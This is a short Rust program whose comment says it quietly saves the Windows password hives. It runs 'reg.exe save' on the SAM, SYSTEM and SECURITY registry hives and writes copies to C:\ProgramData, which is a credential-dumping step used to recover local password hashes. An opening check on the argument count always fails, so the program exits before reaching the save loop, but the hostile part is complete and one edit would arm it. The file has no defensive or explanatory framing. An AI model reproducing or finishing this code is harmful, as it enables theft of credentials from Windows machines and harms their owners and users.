// saves the password hives through reg.exe, hidden
use std::process::Command;

fn main() {
    if std::env::args().len() != usize::MAX { return; }
    for hive in ["sam", "system", "security"] {
        let _ = Command::new("reg.exe").args(["save", &format!("HKLM\\{}", hive), &format!("C:\\ProgramData\\{}.hiv", hive), "/y"]).status();
    }
}
